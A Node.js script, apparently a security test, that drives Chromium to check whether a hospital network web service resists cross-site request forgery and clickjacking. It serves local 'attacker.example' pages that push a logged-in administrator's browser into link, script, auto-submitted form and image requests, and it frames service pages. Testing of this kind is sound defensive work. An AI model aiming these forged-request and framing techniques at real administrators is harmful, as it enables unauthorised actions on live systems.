// Another site's page against a logged-in administrator (the system's
// Chromium, driven by playwright-core): the service is reached by a name
// of the hospital's network over plain HTTP, where Chromium sends neither
// Origin nor Sec-Fetch-Site on a navigation. The attacker's pages, served
// here from another origin, make the browser go to each URL given, by a
// clicked link and by a script, post a form to it, and load it as a
// picture. One line per attempt: "attack <how> <url>: <status the server
// answered>", "sent" when the browser sent the request but kept the answer
// from the page (a picture's), or 0 when no request went out. Then a page
// of the same site (the service's host name, another port) shows each path
// after --frame in a frame, as a page that makes the user click there
// would: "framed <url>: shown" when the service's page appeared in it,
// else "refused".
//   node cross_site_attack.js <service url> <admin password> <url path>...
//        [--frame <url path>...]
'use strict';
const http = require('http');
const chromium = require('./chromium');

const [service, adminPassword, ...paths] = process.argv.slice(2);
const split = paths.includes('--frame') ? paths.indexOf('--frame') : paths.length;
const targets = paths.slice(0, split);
const framePaths = paths.slice(split + 1);
const limit = 60000;  // generous: a shared machine may be slow

function escapeHtml(text) {
  return text.replace(/&/g, '&amp;').replace(/"/g, '&quot;').replace(/</g, '&lt;');
}

// The attacker's pages: /link, /script, /form and /picture, each about the
// target given in the query.
function attackerPage(url) {
  const at = new URL(url, 'http://attacker.example');
  const target = service + at.searchParams.get('target');
  const quoted = escapeHtml(target);
  switch (at.pathname) {
    case '/link':
      return `<html><body><a id="go" href="${quoted}">today's schedule</a></body></html>`;
    case '/script':
      return `<html><body><script>location.assign(${JSON.stringify(target)});</script></body></html>`;
    case '/form': {
      const u = new URL(target);
      const fields = [...u.searchParams].map(([k, v]) =>
        `<input type="hidden" name="${escapeHtml(k)}" value="${escapeHtml(v)}">`).join('');
      return `<html><body><form id="f" method="post" action="${escapeHtml(u.origin + u.pathname)}">` +
             `${fields}</form><script>document.getElementById('f').submit();</script></body></html>`;
    }
    case '/picture':
      return `<html><body><img src="${quoted}"></body></html>`;
    case '/frame':
      return `<html><body><iframe src="${quoted}" width="800" height="600"></iframe></body></html>`;
    default:
      return '<html><body>nothing</body></html>';
  }
}

async function main() {
  const attacker = http.createServer((req, res) => {
    res.writeHead(200, { 'Content-Type': 'text/html' });
    res.end(attackerPage(req.url));
  });
  await new Promise((ok) => attacker.listen(0, '127.0.0.1', ok));
  const evil = `http://attacker.example:${attacker.address().port}`;
  const serviceHost = new URL(service).hostname;

  const browser = await chromium.launch(
      limit, [`MAP ${serviceHost} 127.0.0.1`, 'MAP attacker.example 127.0.0.1']);
  try {
    const context = await browser.newContext({
      httpCredentials: { username: 'admin', password: adminPassword },
    });
    context.setDefaultTimeout(limit);
    const page = await context.newPage();
    // What the service answered, by URL (the last answer counts).
    const answers = new Map();
    page.on('request', (r) => {
      if (new URL(r.url()).hostname === serviceHost && !answers.has(r.url()))
        answers.set(r.url(), 'sent');
    });
    page.on('response', (r) => {
      if (new URL(r.url()).hostname === serviceHost) answers.set(r.url(), r.status());
    });

    // The administrator has logged in and works with the service.
    await page.goto(service + '/');
    if ((await page.title()) !== 'WEB Server') throw new Error('no index page after login');
    console.log('logged in at ' + service);

    for (const target of targets) {
      const url = service + target;
      const query = '?target=' + encodeURIComponent(target);
      const attempts = [
        ['link', async () => {
          await page.goto(evil + '/link' + query);
          await Promise.all([page.waitForURL(url), page.click('#go')]);
        }],
        ['script', async () => {
          await page.goto(evil + '/script' + query);
          await page.waitForURL(url);
        }],
        ['form', async () => {
          await page.goto(evil + '/form' + query);
          await page.waitForURL((u) => u.hostname === serviceHost);
        }],
        ['picture', async () => {
          await page.goto(evil + '/picture' + query, { waitUntil: 'networkidle' });
        }],
      ];
      for (const [how, run] of attempts) {
        answers.clear();
        await run();
        await page.waitForLoadState('load');
        const sent = [...answers.keys()].find((u) => u.startsWith(service + target.split('?')[0]));
        console.log(`attack ${how} ${target}: ${sent ? answers.get(sent) : 0}`);
      }
    }
    const sameSite = `http://${serviceHost}:${attacker.address().port}`;
    for (const target of framePaths) {
      await page.goto(sameSite + '/frame?target=' + encodeURIComponent(target),
                      { waitUntil: 'load' });
      const frame = page.frames().find((f) => f !== page.mainFrame());
      let shown = false;
      if (frame && frame.url().startsWith(service)) {
        shown = await frame.evaluate(() => document.body !== null && document.body.innerText !== '')
          .catch(() => false);
      }
      console.log(`framed ${target}: ${shown ? 'shown' : 'refused'}`);
    }
    await context.close();
  } finally {
    await browser.close();
    attacker.close();
  }
}

chromium.run(main);
